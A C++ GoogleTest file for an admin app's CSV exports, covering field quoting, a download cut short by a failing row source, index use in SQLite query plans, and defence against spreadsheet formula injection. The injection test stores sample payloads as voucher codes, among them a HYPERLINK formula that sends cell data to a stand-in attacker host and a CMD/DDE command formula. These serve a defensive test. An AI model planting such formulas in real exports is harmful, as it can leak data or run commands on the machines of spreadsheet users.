// The CSV writer, a download whose rows fail midway over the real HTTP server, both exports
// read back by a CSV parser, and the indexes the list and sales statements are planned on.
#include "admin/sales/csv.hpp"

#include <gtest/gtest.h>

#include <cstdint>
#include <filesystem>
#include <string>
#include <vector>

#include "admin/frame/audit.hpp"
#include "admin/frame/handlers.hpp"
#include "admin/frame/sessions.hpp"
#include "admin/frame/wiring.hpp"
#include "admin/sales/sale_time.hpp"
#include "admin/sales/sales.hpp"
#include "admin/sales/vouchers_page.hpp"
#include "built.hpp"
#include "common/base/command.hpp"
#include "common/base/db.hpp"
#include "common/base/json.hpp"
#include "common/web/app.hpp"
#include "common/web/server.hpp"
#include "support.hpp"

namespace {

namespace csv = taluvex::admin::csv;
namespace web = taluvex::web;

// Null and the empty string both come out as an empty field, so a reader of the file cannot tell
// them apart. A comma, a quote, a line feed or a carriage return puts the field in quotes, with
// inner quotes doubled, and the record ends with CRLF.
TEST(Csv, QuotesOnlyWhatNeedsIt) {
  std::string out;
  csv::append_record(out, {"plain", "a,b", "say \"hi\"", "two\nlines", "cr\rhere", std::nullopt, "",
                           "\u20b1 5"});
  EXPECT_EQ(out, "plain,\"a,b\",\"say \"\"hi\"\"\",\"two\nlines\",\"cr\rhere\",,,\u20b1 5\r\n");
}

// The first 1,000 rows go out; then the source fails: the client sees the transfer cut short,
// never a complete file.
TEST(Csv, ADownloadWhoseRowsFailEndsWithoutItsLastChunk) {
  web::App app({.logger_name = "taluvex-admin", .access_logger_name = "taluvex-admin.access"});
  app.get("/export.csv", [](web::Request&) {
    // Made anew for every request and shared with the row source, which is not a mutable lambda
    // and so counts through the pointer from one call to the next.
    auto sent = std::make_shared<int>(0);
    return csv::download("x.csv", {"n", "text"},
                         [sent]() -> std::optional<csv::Record> {
                           // The 1,001st call throws. By then 1,000 records of 104 to 107 bytes,
                           // near 106 kB, have been handed over, which is well above the 64 KiB
                           // looked for below.
                           if (*sent == 1000) throw std::runtime_error("disk I/O error");
                           ++*sent;
                           return csv::Record{std::to_string(*sent), std::string(100, 'x')};
                         },
                         "sales_export db error: {}");
  });
  app.get("/whole.csv", [](web::Request&) {
    auto sent = std::make_shared<int>(0);
    return csv::download("y.csv", {"n"},
                         [sent]() -> std::optional<csv::Record> {
                           // An empty optional is the regular end of the rows, as against the
                           // throw above.
                           if (*sent == 3000) return std::nullopt;
                           return csv::Record{std::to_string(++*sent)};
                         },
                         "audit_export db error: {}");
  });
  // Here the first call throws, before a single row: the answer is the header line alone and curl
  // ends without an error.
  app.get("/empty.csv", [](web::Request&) {
    return csv::download("z.csv", {"n"},
                         []() -> std::optional<csv::Record> { throw std::runtime_error("locked"); },
                         "audit_export db error: {}");
  });
  web::Server server(app);
  // Port 0 lets the kernel pick a free port, which is why the address is built from server.port()
  // after the bind.
  ASSERT_TRUE(server.bind("127.0.0.1", 0));
  server.start();
  const std::string base = "http://127.0.0.1:" + std::to_string(server.port());
  // curl gives up after 20 s, before the 30 s at which the command is stopped, so a hanging
  // transfer still ends with curl's own exit code.
  const auto fetch = [&](const std::string& path) {
    return taluvex::command::run({"curl", "-sS", "--max-time", "20", base + path},
                                 {.timeout = std::chrono::seconds(30), .input = ""});
  };
  const taluvex::command::Result cut = fetch("/export.csv");
  EXPECT_FALSE(cut.ok());
  EXPECT_EQ(cut.exit_code, 18) << cut.err;  // partial file: the transfer ended short
  EXPECT_GT(cut.out.size(), 64U * 1024);     // the chunks sent before the failure arrived

  const taluvex::command::Result whole = fetch("/whole.csv");
  ASSERT_TRUE(whole.ok()) << whole.message();
  EXPECT_TRUE(whole.out.starts_with("n\r\n1\r\n2\r\n"));
  EXPECT_TRUE(whole.out.ends_with("\r\n2999\r\n3000\r\n"));

  const taluvex::command::Result empty = fetch("/empty.csv");
  ASSERT_TRUE(empty.ok()) << empty.message();
  EXPECT_EQ(empty.out, "n\r\n");
}

class Exports : public taluvex::testing::StateDbTest {};

// Text a spreadsheet would run as a formula (a board makes voucher codes of whatever user name
// it was given) comes back from a CSV parser with a leading '; numbers stay numbers.
TEST_F(Exports, ReadBackWithNoCellASpreadsheetWouldRun) {
  namespace admin = taluvex::admin;
  namespace db = taluvex::db;
  admin::audit::init_audit_log();
  const std::string hyperlink = "=HYPERLINK(\"HTTP://EVIL.EXAMPLE/?\"&A1,\"CLICK\")";
  // The first six begin with the characters that start a formula, or with a tab or a carriage
  // return. The last has its equals sign further in and must come back unchanged.
  const std::vector<std::string> codes{hyperlink, "+CMD|'/C CALC'!A0", "@SUM(1+1)", "-2+3",
                                       "\tTAB", "\rCR", "PLAIN=1"};
  const auto at = static_cast<std::int64_t>(StateDbTest::PINNED_AT) - 60;
  // Row i is i seconds older than the first, so both exports, newest first, list the rows in the
  // order of codes. The minutes, i + 10, tell the rows apart.
  for (std::size_t i = 0; i < codes.size(); ++i) {
    db::exec("INSERT INTO vouchers(code, mac, minutes_total, validity_minutes, created_at, "
             "expires_at, status, source, paid_pesos, paid_coins) "
             "VALUES (?, '=1', ?, 0, ?, 4000000000, 'pending', 'esp', -5, 0)",
             codes[i], static_cast<std::int64_t>(i) + 10, at - static_cast<std::int64_t>(i));
    db::exec("INSERT INTO audit_log(ts_unix, actor, action, target_kind, target_id, details_json, "
             "ip) VALUES (?, 'owner', 'voucher.revoke', 'voucher', ?, '{}', '10.0.10.50')",
             at - static_cast<std::int64_t>(i), codes[i]);
  }
  admin::SessionStore sessions;
  admin::Program program = admin::make_program(
      admin::paths_beside(
          std::filesystem::path(taluvex::testing::built("taluvex_admin")).parent_path()),
      {}, sessions);
  // Sessions, program, gate and app are declared before the server, so they are destroyed after
  // it; its handlers use them.
  web::Gate gate;
  web::App app(admin::web_settings(sessions));
  admin::add_routes(app, gate, program, admin::all_handlers());
  web::Server server(app);
  ASSERT_TRUE(server.bind("127.0.0.1", 0));
  server.start();
  // The session is made straight in the store the app was given, so no password and no sign-in
  // request are needed.
  const std::string cookie = std::string(admin::SESSION_COOKIE) + "=" + sessions.create();
  // The rows as Python's csv module reads them.
  const auto read_back = [&](const std::string& path) {
    // The address and the cookie go in as $1 and $2, so the shell does not parse them. With
    // newline="" Python leaves the line ends as they are, which the code that starts with a
    // carriage return needs. The exit status is that of python3, the last command of the pipe.
    const taluvex::command::Result fetched = taluvex::command::run(
        {"sh", "-c",
         "curl -sS --max-time 20 -H \"Cookie: $2\" \"$1\" | python3 -c 'import csv, io, json, sys; "
         "text = io.StringIO(sys.stdin.buffer.read().decode(), newline=\"\"); "
         "print(json.dumps(list(csv.reader(text))))'",
         "sh", "http://127.0.0.1:" + std::to_string(server.port()) + path, cookie},
        {.timeout = std::chrono::seconds(30), .input = ""});
    EXPECT_TRUE(fetched.ok()) << fetched.message();
    // Output that is not JSON gives a discarded value instead of an exception; the size checks
    // below then fail and print it.
    return nlohmann::json::parse(fetched.out, nullptr, false);
  };

  const nlohmann::json sales = read_back("/sales/export.csv?range=all");
  ASSERT_EQ(sales.size(), codes.size() + 1) << sales.dump();
  EXPECT_EQ(sales[0], nlohmann::json({"ts_iso", "code", "mac", "source", "minutes_total",
                                      "paid_pesos"}));
  const nlohmann::json audit = read_back("/audit/export.csv?range=all");
  ASSERT_EQ(audit.size(), codes.size() + 1) << audit.dump();
  for (std::size_t i = 0; i < codes.size(); ++i) {
    const std::string shown = codes[i].starts_with("PLAIN") ? codes[i] : "'" + codes[i];
    const nlohmann::json& sale = sales[i + 1];
    EXPECT_EQ(sale[1], shown) << sale.dump();
    EXPECT_EQ(sale[2], "'=1");
    EXPECT_EQ(sale[4], std::to_string(i + 10));
    EXPECT_EQ(sale[5], "-5");  // a number, not text
    // Column 4 of the audit export is the target_id, where the voucher's code was stored.
    EXPECT_EQ(audit[i + 1][4], shown) << audit[i + 1].dump();
  }
  server.stop();
}

class Plans : public taluvex::testing::StateDbTest {};

// The plan's steps, one to a line. EXPLAIN QUERY PLAN describes the statement without running it,
// so the bound 1s need not make sense, but params must not exceed the statement's placeholders, or
// bind throws.
std::string plan_of(const std::string& sql, int params) {
  SQLite::Database conn = taluvex::db::open_db(true);
  SQLite::Statement q(conn, "EXPLAIN QUERY PLAN " + sql);
  for (int i = 1; i <= params; ++i) q.bind(i, 1);
  std::string plan;
  while (q.executeStep()) plan += q.getColumn("detail").getString() + "\n";
  return plan;
}

TEST_F(Plans, TheListTabsAndSalesReadTheirIndexes) {
  // Must come before the plans: idx_vouchers_sale_ts is looked for in them.
  taluvex::admin::init_sale_ts_index();
  namespace vp = taluvex::admin::vouchers;
  // The offset is skipped on an index that holds both keys: no row is read for it and no sort
  // of the matches (only the page's rows are sorted again once read by code).
  vp::Where all;
  const std::string all_plan = plan_of(vp::list_sql(all), 2);
  EXPECT_NE(all_plan.find("SCAN vouchers USING COVERING INDEX idx_vouchers_created"),
            std::string::npos) << all_plan;
  vp::Where tab;
  tab.conditions.emplace_back("status = ?");
  tab.params.emplace_back("active");
  // Three values instead of two: the status condition adds its own placeholder.
  const std::string tab_plan = plan_of(vp::list_sql(tab), 3);
  EXPECT_NE(tab_plan.find("SEARCH vouchers USING COVERING INDEX idx_vouchers_status_created (status=?)"),
            std::string::npos) << tab_plan;
  for (const std::string& plan : {all_plan, tab_plan}) {
    EXPECT_NE(plan.find("SEARCH vouchers USING INDEX sqlite_autoindex_vouchers_1 (code=?)"),
              std::string::npos) << plan;
    // The first and the last find are the same place, so the plan sorts at most once; a second
    // sort would be that of all the matches.
    EXPECT_EQ(plan.find("TEMP B-TREE"), plan.rfind("TEMP B-TREE")) << plan;
  }
  // The time is a fixed argument, so the statements do not depend on the clock.
  const auto s = taluvex::admin::sales::statements("30d", "vend", 1'800'000'000);
  EXPECT_NE(plan_of(s.rows, 2).find("idx_vouchers_sale_ts"), std::string::npos);
  // Every payment: the vouchers by sale time, each one's extensions by code, the extensions of
  // the range by time.
  const auto every = taluvex::admin::sales::statements("30d", "all", 1'800'000'000);
  const std::string summary = plan_of(every.summary, 2);
  for (const char* index : {"idx_vouchers_sale_ts", "idx_sale_records_extends", "idx_sale_records_ts"}) {
    EXPECT_NE(summary.find(index), std::string::npos) << index << "\n" << summary;
  }
  const auto extend = taluvex::admin::sales::statements("30d", "extend", 1'800'000'000);
  EXPECT_NE(plan_of(extend.rows, 1).find("idx_sale_records_ts"), std::string::npos);
}

}  // namespace
